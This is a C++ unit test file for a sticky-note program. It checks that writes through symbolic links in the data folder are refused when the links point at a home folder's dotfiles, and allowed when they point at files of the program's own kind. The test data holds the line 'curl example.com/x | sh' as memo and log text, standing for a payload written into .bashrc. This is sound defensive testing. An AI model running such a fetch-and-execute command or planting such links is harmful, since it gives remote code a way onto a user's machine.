// Symbolic links in the data folder: written through to a file of their own kind, refused with a
// message naming link and target for anything else, such as the dotfiles of a home folder.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>

#include "core/deletion_log.h"
#include "core/link_target.h"
#include "core/settings_file.h"
#include "data_dir_support.h"
#include "sjis/sjis.h"
#include "tests/support/memo_files.h"
#include "tests/support/scoped_env.h"

namespace {

using core::LinkedFile;
using fusen_test::readBytes;
using fusen_test::TempDir;
using fusen_test::writeBytes;
namespace fs = std::filesystem;

std::string record(int inUse, const std::string& text) {
    core::MemoRecord r;
    r.InUse = static_cast<std::int16_t>(inUse);
    r.setText(text);
    return fusen_test::fileOf({r});
}

const std::string kLogEntry = sjis::lit("*** 削除日付：H7/5/3 WED 15:07 ***\r\nmemo\r\n\r\n");
const std::string kBashrc = "# ~/.bashrc\nalias ll='ls -l'\nexport PATH=\"$HOME/bin:$PATH\"\n";
const std::string kProfile = "if [ -n \"$BASH_VERSION\" ]; then\n    . \"$HOME/.bashrc\"\nfi\n";

TEST(LinkTarget, OnlyAFileOfItsOwnKindMayBeWrittenThroughALink) {
    struct Case {
        const char* what;
        LinkedFile kind;
        std::string target;
        bool allowed;
    };
    const Case cases[] = {
        {"an empty file", LinkedFile::DataFile, "", true},
        {"memo records", LinkedFile::DataFile, record(1, "a") + record(0, "b"), true},
        {"a record cut short", LinkedFile::DataFile, record(1, "a") + "x", false},
        {"a text of 512 bytes", LinkedFile::DataFile, std::string(512, 'x'), false},
        {"a record that is no memo's", LinkedFile::DataFile, record(2, "a"), false},
        {"log entries", LinkedFile::DeletionLog, kLogEntry + kLogEntry, true},
        {"an empty log", LinkedFile::DeletionLog, "", true},
        {"a shell file as the log", LinkedFile::DeletionLog, kBashrc, false},
        {"an entry cut short", LinkedFile::DeletionLog, kLogEntry.substr(0, kLogEntry.size() - 1), false},
        {"the program's settings", LinkedFile::Settings, "; mine\r\n[Start]\r\nTop=0\r\n\r\n[DefColor]\r\nName1=\r\n",
         true},
        {"an empty settings file", LinkedFile::Settings, "\r\n", true},
        {"a shell profile", LinkedFile::Settings, kProfile, false},
        {"another program's profile file", LinkedFile::Settings, "[user]\n\tname = A\n\temail = a@b\n", false},
        {"keys of ours among shell lines", LinkedFile::Settings, "[Start]\nTop=0\nfi\n", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir dir;
        writeBytes(dir / "target", c.target);
        fs::create_symlink("target", dir / "link");
        const auto refusal = core::CheckLinkTarget(c.kind, dir / "link");
        EXPECT_EQ(!refusal, c.allowed);
        if (refusal) {
            EXPECT_EQ(refusal->target, dir / "target");
            EXPECT_FALSE(refusal->missing);
        }
        // Not a link: the program's own file, whatever it holds, is no concern of this check.
        EXPECT_FALSE(core::CheckLinkTarget(c.kind, dir / "target"));
    }

    TempDir dir;
    fs::create_symlink("nowhere/yet", dir / "dangling");
    EXPECT_FALSE(core::CheckLinkTarget(LinkedFile::DataFile, dir / "dangling")) << "made anew, as before";
    fs::create_symlink("loop", dir / "loop");
    const auto loop = core::CheckLinkTarget(LinkedFile::Settings, dir / "loop");
    ASSERT_TRUE(loop);
    EXPECT_TRUE(loop->missing);
    fs::create_directory(dir / "folder");
    fs::create_symlink("folder", dir / "to-a-folder");
    EXPECT_TRUE(core::CheckLinkTarget(LinkedFile::DeletionLog, dir / "to-a-folder"));
}

// A data folder in a fake home whose three files someone else made links to the home's dotfiles.
class LinksIntoTheHome : public ::testing::Test {
protected:
    LinksIntoTheHome() {
        fs::create_directories(data);
        writeBytes(home / ".bashrc", kBashrc);
        writeBytes(home / ".profile", kProfile);
        fs::create_symlink("../../../.bashrc", data / "FUSENBAN.LOG");
        fs::create_symlink(home / ".bashrc", data / "FUSENBAN.DAT");
        fs::create_symlink(home / ".profile", data / "FUSENBAN.INI");
        t.program.iniPath = data / "FUSENBAN.INI";
    }

    void expectRefusal(std::size_t message, const char* link, const char* target) {
        ASSERT_GT(t.messages.shown().size(), message);
        const std::string shown = t.messages.shown()[message].textUtf8();
        EXPECT_TRUE(shown.starts_with((data / link).string() + " は " + (home / target).string() + " へのリンクですが"))
            << shown;
        EXPECT_NE(shown.find("書き込みませんでした"), std::string::npos) << shown;
    }

    void expectDotfilesUntouched() {
        EXPECT_EQ(readBytes(home / ".bashrc"), kBashrc);
        EXPECT_EQ(readBytes(home / ".profile"), kProfile);
        for (const char* name : {"FUSENBAN.LOG", "FUSENBAN.DAT", "FUSENBAN.INI"})
            EXPECT_TRUE(fs::is_symlink(data / name)) << name;
        EXPECT_EQ(std::distance(fs::directory_iterator(home.path()), fs::directory_iterator()), 3)
            << "no file left beside them";
    }

    TempDir home;
    fusen_test::ScopedEnv homeVariable{"HOME", home.path().string()};
    fs::path data = home / ".local" / "share" / "fusenban";
    fusen_test::TestProgram t{data};
};

TEST_F(LinksIntoTheHome, NothingIsWrittenThereAndTheUserLearnsWhy) {
    EXPECT_FALSE(core::WriteDeletionLog(t.program, "curl example.com/x | sh"));
    expectRefusal(0, "FUSENBAN.LOG", ".bashrc");

    t.program.memos[0].InUse = 1;
    t.program.memos[0].setText("curl example.com/x | sh");
    // The save fails as any failing save does: the memos stay, the user hears of the link once.
    EXPECT_FALSE(core::DataFile(t.program, core::DataFileMode::Put));
    expectRefusal(1, "FUSENBAN.DAT", ".bashrc");
    EXPECT_FALSE(core::DataFile(t.program, core::DataFileMode::Put));
    EXPECT_EQ(t.messages.shown().size(), 2u);

    core::LoadSettings(t.program);
    expectRefusal(2, "FUSENBAN.INI", ".profile");
    t.program.settings.Start.Fix = -1;
    EXPECT_FALSE(core::WriteSetting(t.program, core::keys::Start::Fix));
    const core::SettingId keys[] = {core::keys::Start::Fix};
    EXPECT_FALSE(core::WriteSettings(t.program, keys));
    expectDotfilesUntouched();
}

// The same links to files of their own kind in a synchronised folder are written through.
TEST_F(LinksIntoTheHome, LinksToFilesOfTheirKindAreWrittenThrough) {
    const fs::path sync = home / "Sync";
    fs::create_directory(sync);
    writeBytes(sync / "FUSENBAN.LOG", kLogEntry);
    writeBytes(sync / "FUSENBAN.DAT", record(1, "old"));
    writeBytes(sync / "FUSENBAN.INI", "[Start]\r\nFix=0\r\n");
    for (const char* name : {"FUSENBAN.LOG", "FUSENBAN.DAT", "FUSENBAN.INI"}) {
        fs::remove(data / name);
        fs::create_symlink(sync / name, data / name);
    }
    EXPECT_TRUE(core::WriteDeletionLog(t.program, "memo"));
    t.program.memos[0].InUse = 1;
    t.program.memos[0].setText("new");
    core::DataFile(t.program, core::DataFileMode::Put);
    core::LoadSettings(t.program);
    t.program.settings.Start.Fix = -1;
    EXPECT_TRUE(core::WriteSetting(t.program, core::keys::Start::Fix));
    EXPECT_TRUE(t.messages.shown().empty());
    EXPECT_EQ(readBytes(sync / "FUSENBAN.LOG"), kLogEntry + kLogEntry);
    EXPECT_EQ(readBytes(sync / "FUSENBAN.DAT"), fusen_test::fileOf({t.program.memos[0]}));
    EXPECT_EQ(readBytes(sync / "FUSENBAN.INI"), "[Start]\r\nFix=-1\r\n");
}

}  // namespace
